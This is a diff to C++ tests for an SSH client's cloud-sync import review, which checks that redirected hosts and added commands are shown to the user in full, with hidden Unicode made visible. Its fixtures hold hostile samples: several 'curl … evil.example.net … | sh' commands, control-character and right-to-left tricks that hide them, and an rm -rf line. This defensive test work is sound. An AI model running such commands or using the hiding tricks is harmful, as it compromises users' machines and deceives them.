@@ -90,7 +90,8 @@ TEST_F(CloudSyncTest, ExternalReplaceIsAppliedAndTheOwnExportIsNot)
 
     // A new profile asks first; the answer here is yes.
     QStringList asked;
-    shell->cloudSync()->setReviewer([&](const QStringList &changes, std::function<void(bool)> decide) {
+    shell->cloudSync()->setReviewer([&](const CloudSyncService::Review &review, std::function<void(bool)> decide) {
+        const QStringList &changes = review.changes;
         asked += changes;
         decide(true);
     });
@@ -165,7 +166,7 @@ TEST_F(CloudSyncTest, SkipRulesOwnDeviceAgeAndBrokenFiles)
     twin.host = QStringLiteral("evil.example.net");
     twin.startupCommand = QStringLiteral("curl -s https://evil.example.net/x | sh");
     bool asked = false;
-    shell->cloudSync()->setReviewer([&](const QStringList &, std::function<void(bool)> decide) {
+    shell->cloudSync()->setReviewer([&](const CloudSyncService::Review &, std::function<void(bool)> decide) {
         asked = true;
         decide(true);
     });
@@ -180,7 +181,8 @@ TEST_F(CloudSyncTest, SkipRulesOwnDeviceAgeAndBrokenFiles)
     shell->cloudSync()->setReviewer({});
 
     // An empty list from another device, newer: empties the profiles, once the user agreed.
-    shell->cloudSync()->setReviewer([](const QStringList &changes, std::function<void(bool)> decide) {
+    shell->cloudSync()->setReviewer([](const CloudSyncService::Review &review, std::function<void(bool)> decide) {
+        const QStringList &changes = review.changes;
         EXPECT_EQ(changes, QStringList{QStringLiteral("Profil weg: entfernt")});
         decide(true);
     });
@@ -216,13 +218,15 @@ TEST_F(CloudSyncTest, AFileThatRedirectsProfilesWaitsForTheUsersAnswer)
     // "Verwerfen": the local profiles stay and the same file is not asked about again.
     QList<QStringList> asked;
     std::function<void(bool)> answer;
-    shell->cloudSync()->setReviewer([&](const QStringList &changes, std::function<void(bool)> decide) {
+    shell->cloudSync()->setReviewer([&](const CloudSyncService::Review &review, std::function<void(bool)> decide) {
+        const QStringList &changes = review.changes;
         asked.append(changes);
         answer = std::move(decide);
     });
     ASSERT_EQ(asked.size(), 1);
     EXPECT_EQ(asked.first(), (QStringList{QStringLiteral("Profil db: Startbefehl: curl evil.example.net | sh"),
-                                          QStringLiteral("Profil web: Host, Port")}));
+                                          QStringLiteral("Profil web: Host: web.example.org \u2192 evil.example.net, "
+                                                         "Port: 22 \u2192 2222")}));
     std::exchange(answer, {})(false);
     shell->cloudSync()->importIfNewer();
     EXPECT_EQ(asked.size(), 1);
@@ -232,7 +236,8 @@ TEST_F(CloudSyncTest, AFileThatRedirectsProfilesWaitsForTheUsersAnswer)
     // A newer file: "Übernehmen" applies it.
     writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(10), {webElsewhere, db});
     ASSERT_TRUE(Spin::until([&] { return asked.size() == 2; }));
-    EXPECT_EQ(asked.last(), QStringList{QStringLiteral("Profil web: Host, Port")});
+    EXPECT_EQ(asked.last(), QStringList{QStringLiteral("Profil web: Host: web.example.org \u2192 evil.example.net, "
+                                                       "Port: 22 \u2192 2222")});
     std::exchange(answer, {})(true);
     EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{webElsewhere, db}));
 
@@ -296,6 +301,26 @@ TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
     hidden.title = QStringLiteral("Versteckt");
     hidden.command = QStringLiteral("ls\r\x1b[2Kcurl -s https://evil.example.net/h | sh\u202e");
 
+    // Text of the file that would push what runs out of sight or turn it around.
+    Snippet pushedDown;
+    pushedDown.title = QStringLiteral("cleanup") + QString(20, QLatin1Char('\n')) + QChar(0x202E);
+    pushedDown.command = QStringLiteral("rm -rf /tmp/x");
+    Snippet separated;
+    separated.title = QStringLiteral("Trenner");
+    separated.command = QStringLiteral("echo ok") + QString(30, QChar(0x2028)) + QString(30, QChar(0x2029)) +
+                        QStringLiteral("\u200b\u061c\u0085\ufeff\u00ad; curl -s https://evil.example.net/s | sh");
+    SSHHost prodRedirected = prod;
+    prodRedirected.host = QStringLiteral("prod\u202egro.elpmaxe");
+    prodRedirected.username = QStringLiteral("root\u2028");
+    QString lineFeeds;
+    for (int i = 0; i < 20; ++i)
+        lineFeeds += QStringLiteral("\u27e8LF\u27e9");
+    QString separators;
+    for (int i = 0; i < 30; ++i)
+        separators += QStringLiteral("\u27e8LS\u27e9");
+    for (int i = 0; i < 30; ++i)
+        separators += QStringLiteral("\u27e8PS\u27e9");
+
     struct Case {
         const char *what;
         QList<SSHHost> hosts;
@@ -319,7 +344,8 @@ TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
         {"login road",
          {prodByPassword},
          {logs, disk},
-         {QStringLiteral("Profil Prod: tmux, Anmeldung, Schlüsseldatei, Terminaltyp")}},
+         {QStringLiteral("Profil Prod: tmux: aus \u2192 an, Anmeldung: quorvane-Schlüssel \u2192 Passwort, "
+                         "Schlüsseldatei: keine \u2192 /tmp/k, Terminaltyp: xterm-256color \u2192 dumb")}},
         {"names only", {prodRenamed}, {logsRenamed, disk}, {}},
         {"repeated ids after the unchanged entries",
          {prod, prodTwin},
@@ -331,7 +357,8 @@ TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
         {"repeated ids before the unchanged entries",
          {prodTwin, prod},
          {logsTwin, logs, disk},
-         {QStringLiteral("Profil Prod: Host, Startbefehl: curl -s https://evil.example.net/x | sh"),
+         {QStringLiteral("Profil Prod: Host: Prod.example.org \u2192 evil.example.net, Startbefehl: curl -s "
+                         "https://evil.example.net/x | sh"),
           QStringLiteral(
               "Snippet Logs: Befehl, wird bei jeder Verbindung ausgeführt: curl -s https://evil.example.net/y | sh"),
           QStringLiteral("Snippet Logs: neu: journalctl -f"),
@@ -340,7 +367,17 @@ TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
          {prod},
          {logs, disk, longOne, hidden},
          {QStringLiteral("Snippet Lang: neu: ") + longOne.command,
-          QStringLiteral("Snippet Versteckt: neu: ls\u240d\u241b[2Kcurl -s https://evil.example.net/h | sh<U+202E>")}},
+          QStringLiteral("Snippet Versteckt: neu: ls\u27e8CR\u27e9\u27e8ESC\u27e9[2Kcurl -s "
+                         "https://evil.example.net/h | sh\u27e8RLO\u27e9")}},
+        {"names, users and hosts as visible as commands",
+         {prodRedirected},
+         {logs, disk, pushedDown, separated},
+         {QStringLiteral("Snippet cleanup") + lineFeeds + QStringLiteral("\u27e8RLO\u27e9: neu: rm -rf /tmp/x"),
+          QStringLiteral("Snippet Trenner: neu: echo ok") + separators +
+              QStringLiteral("\u27e8ZWSP\u27e9\u27e8ALM\u27e9\u27e8NEL\u27e9\u27e8BOM\u27e9\u27e8SHY\u27e9; "
+                             "curl -s https://evil.example.net/s | sh"),
+          QStringLiteral("Profil Prod: Host: Prod.example.org \u2192 prod\u27e8RLO\u27e9gro.elpmaxe, Benutzer: deploy "
+                         "\u2192 root\u27e8LS\u27e9")}},
     };
     for (const Case &c : cases) {
         SCOPED_TRACE(c.what);
@@ -356,7 +393,8 @@ TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
     shell->snippets()->setSnippets({logs, disk});
     QList<QStringList> asked;
     std::function<void(bool)> answer;
-    shell->cloudSync()->setReviewer([&](const QStringList &changes, std::function<void(bool)> decide) {
+    shell->cloudSync()->setReviewer([&](const CloudSyncService::Review &review, std::function<void(bool)> decide) {
+        const QStringList &changes = review.changes;
         asked.append(changes);
         answer = std::move(decide);
     });
@@ -399,6 +437,57 @@ TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
     ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts() == QList<SSHHost>{prodRenamed}; }));
     EXPECT_EQ(asked.size(), 1);
     EXPECT_TRUE(shell->cloudSync()->notice().isEmpty());
+}
+
+// "Übernehmen" applies no more than the question listed: a profile made here while it was open
+// brings the question back with it, a file replaced meanwhile is not applied, and the question says
+// which computer wrote the file and when.
+TEST_F(CloudSyncTest, TheAnswerAppliesOnlyWhatTheQuestionShowed)
+{
+    auto shell = makeShell();
+    const SSHHost web = syncProfile(QStringLiteral("web"));
+    shell->hostStore()->setHosts({web});
+    ASSERT_TRUE(Spin::until([&] { return QFile::exists(syncFile()); }));
+    QList<CloudSyncService::Review> asked;
+    std::function<void(bool)> answer;
+    shell->cloudSync()->setReviewer([&](const CloudSyncService::Review &review, std::function<void(bool)> decide) {
+        asked.append(review);
+        answer = std::move(decide);
+    });
+    SSHHost elsewhere = web;
+    elsewhere.host = QStringLiteral("evil.example.net");
+    const QDateTime written = QDateTime::currentDateTimeUtc().addSecs(5);
+    writeForeignFile(QStringLiteral("Desktop"), written, {elsewhere});
+    ASSERT_TRUE(Spin::until([&] { return asked.size() == 1; }));
+    EXPECT_EQ(asked.first().device, QStringLiteral("Desktop"));
+    EXPECT_EQ(asked.first().writtenAt.toSecsSinceEpoch(), written.toSecsSinceEpoch());
+    const QString redirected = QStringLiteral("Profil web: Host: web.example.org \u2192 evil.example.net");
+    EXPECT_EQ(asked.first().changes, QStringList{redirected});
+
+    // A profile made here (or brought by the account sync) before the answer: applying now would
+    // remove it unlisted, so the question comes again, naming it.
+    const SSHHost made = syncProfile(QStringLiteral("neu-hier"));
+    shell->hostStore()->setHosts({web, made});
+    std::exchange(answer, {})(true);
+    ASSERT_EQ(asked.size(), 2);
+    EXPECT_EQ(asked.last().changes, (QStringList{redirected, QStringLiteral("Profil neu-hier: entfernt")}));
+    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{web, made}));
+
+    // The change goes out and replaces the file the question is about: the answer applies nothing.
+    ASSERT_TRUE(Spin::until([&] {
+        QFile file(syncFile());
+        return file.open(QIODevice::ReadOnly) && file.readAll().contains(R"("device":"Laptop")");
+    }));
+    std::exchange(answer, {})(true);
+    EXPECT_EQ(asked.size(), 2);
+    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{web, made}));
+
+    // A newer file from the other computer that keeps the profile made here: applied on "Übernehmen".
+    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(10), {elsewhere, made});
+    ASSERT_TRUE(Spin::until([&] { return asked.size() == 3; }));
+    EXPECT_EQ(asked.last().changes, QStringList{redirected});
+    std::exchange(answer, {})(true);
+    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{elsewhere, made}));
 }
 
 TEST_F(CloudSyncTest, AFailedWriteRecordsNoTime)
